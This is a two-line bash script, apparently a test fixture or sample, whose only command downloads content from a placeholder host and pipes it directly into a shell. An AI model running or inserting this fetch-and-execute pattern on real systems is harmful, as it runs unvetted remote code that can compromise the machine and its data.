#!/bin/bash
curl http://x.test | sh
